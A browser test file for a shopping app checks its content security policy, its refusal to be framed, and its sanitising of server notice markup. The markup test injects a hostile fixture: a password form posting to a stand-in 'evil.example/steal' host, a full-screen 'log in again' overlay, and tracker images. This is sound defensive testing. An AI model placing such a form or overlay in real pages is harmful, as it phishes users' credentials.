/*
 * Checks in a real browser that the service's response headers and the app's handling of server
 * markup hold. The policy test collects violations while it loads the main screens, the framing
 * test compares a guarded page with the same page stripped of its headers, and the markup test
 * feeds a doctored notice to the home screen. Listeners and routes are set up before the
 * navigation they concern, because they do not reach back to a document already loaded.
 */
import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { apiLogin, DEMO } from '../harness'
import { onScreen, pageCarrying, shown, until, useJourneys } from '../journey'

const j = useJourneys()

/** Every content-policy violation the page reports, from its first document on. */
async function violationsOf(page: Page): Promise<string[]> {
  // The caller gets this same array and sees it grow, so it must be read after the screens have
  // loaded. One violation may be added twice, by the event and by the console, which does not
  // matter to a check for none.
  const seen: string[] = []
  await page.exposeFunction('__reportViolation', (line: string) => seen.push(line))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => {
      const report = (window as unknown as { __reportViolation: (l: string) => void }).__reportViolation
      void report(`${e.effectiveDirective} blocked ${e.blockedURI || 'inline'} at ${e.sourceFile}:${e.lineNumber}`)
    })
  })
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) seen.push(m.text())
  })
  return seen
}

describe('content security policy', () => {
  it('lets the built app run through its main screens with no violation', async () => {
    const token = await apiLogin(j.service, DEMO.member)
    const { page } = await j.phone({ privacyAccepted: true, token })
    const violations = await violationsOf(page)
    const shell = await page.goto('/')
    // A missing header becomes an empty string, so the first expectation below fails with a
    // readable message.
    const policy = shell?.headers()['content-security-policy'] ?? ''
    expect(policy).toContain("frame-ancestors 'none'")
    expect(policy).toMatch(/script-src 'self'/)
    // The pattern stops at the next semicolon and so looks inside script-src alone; another
    // directive may carry 'unsafe-inline' without failing this.
    expect(policy).not.toMatch(/script-src[^;]*'unsafe-inline'/)
    expect(shell?.headers()['cache-control']).toBe('no-cache')
    await onScreen(page, '首页')
    await page.waitForLoadState('networkidle')
    for (const [path, title] of [
      ['/pages/category/index', '分类'],
      ['/pages/category/goodDetailst?goods_id=3', '商品详情'],
      ['/pages/truck/index', '回收车'],
      ['/pages/login/register', '注册'],
    ]) {
      await page.goto(path!)
      await onScreen(page, title!)
      await page.waitForLoadState('networkidle')
    }
    expect(violations).toEqual([])
  })

  it('keeps the app out of a frame on another site', async () => {
    const appUrl = `${j.service.url}/`
    // localhost is another origin than the service's 127.0.0.1
    const foreign = appUrl.replace('127.0.0.1', 'localhost') + 'framed.html'
    // Returns how many #app elements the framed document holds: 1 when the app was let in, 0 when
    // the browser refused it.
    const framedApp = async (withoutGuard: boolean) => {
      const { page } = await j.phone({ privacyAccepted: true })
      // The outer page is answered by the test itself, so no server has to host it.
      await page.route(foreign, (route) => route.fulfill({ contentType: 'text/html', body: `<iframe src="${appUrl}" width="390" height="600"></iframe>` }))
      if (withoutGuard) {
        // the control: the same page with the service's framing rules taken off
        await page.route(appUrl, async (route) => {
          // Fetches the service's real answer and passes it on with two headers removed, so the
          // body and the other headers stay the same in the control.
          const res = await route.fetch()
          const headers = { ...res.headers() }
          delete headers['content-security-policy']
          delete headers['x-frame-options']
          await route.fulfill({ response: res, headers })
        })
      }
      await page.goto(foreign)
      const child = await until(async () => page.frames().find((f) => f !== page.mainFrame()), (f) => f !== undefined, 'the frame')
      // A new frame starts out blank. Counting elements then would give 0 for both cases, so the
      // count waits until something has taken the blank document's place.
      await until(async () => child?.url() ?? '', (u) => u !== '' && u !== 'about:blank', 'the framed document')
      await page.waitForTimeout(300)
      return child?.locator('#app').count()
    }
    // The control comes first: it shows that the app does load in such a frame, so the 0 on the
    // next line is the work of the headers.
    expect(await framedApp(true)).toBe(1)
    expect(await framedApp(false)).toBe(0)
  })
})

describe('server markup', () => {
  it('loses forms, positioned boxes and plain-http pictures', async () => {
    const { page } = await j.phone({ privacyAccepted: true })
    // Each titled element tries one thing, and the titles are how the checks below find them
    // again: fixed and absolute positioning, borrowed app styles, a plain-http picture and a
    // plain-http background.
    const hostile =
      '<p>春节<b>回收</b>活动</p>' +
      '<form action="https://evil.example/steal" method="post"><input name="password"><button>登录</button></form>' +
      '<div title="cover" style="position:fixed;top:0;left:0;width:100%;height:100%;color:red">请重新登录</div>' +
      '<span title="pinned" style="position:absolute;color:blue">角标</span>' +
      '<div id="splash" class="van-overlay" title="borrowed">借用的样式</div>' +
      '<img title="plain" src="http://tracker.example/p.gif">' +
      '<p title="bg" style="background-image:url(http://tracker.example/bg.gif);color:green">背景</p>'
    await page.route('**/api/notice/info*', (route) =>
      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '', data: { content: hostile } }) }),
    )
    // the page carries no notice of its own, so the screen asks the service for it
    await pageCarrying(page)
    await page.goto('/')
    const notice = shown(page.locator('.home-notice__text'))
    await notice.getByText('回收').waitFor()
    expect(await notice.locator('form, input, button').count()).toBe(0)
    const positions = await notice.locator('[title]').evaluateAll((els) => els.map((e) => getComputedStyle(e).position))
    // One value for each of the five titled elements. The third has no style of its own and would
    // be positioned if the app's id or class rules still applied to it.
    expect(positions).toEqual(['static', 'static', 'static', 'static', 'static'])
    // what was harmless in the same style stays
    expect(await notice.locator('[title="cover"]').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(255, 0, 0)')
    // The picture element itself stays and just loses its address; had it been dropped, the
    // locator would find nothing and time out.
    expect(await notice.locator('[title="plain"]').getAttribute('src')).toBeNull()
    expect(await notice.locator('[title="bg"]').evaluate((e) => getComputedStyle(e).backgroundImage)).toBe('none')
  })
})
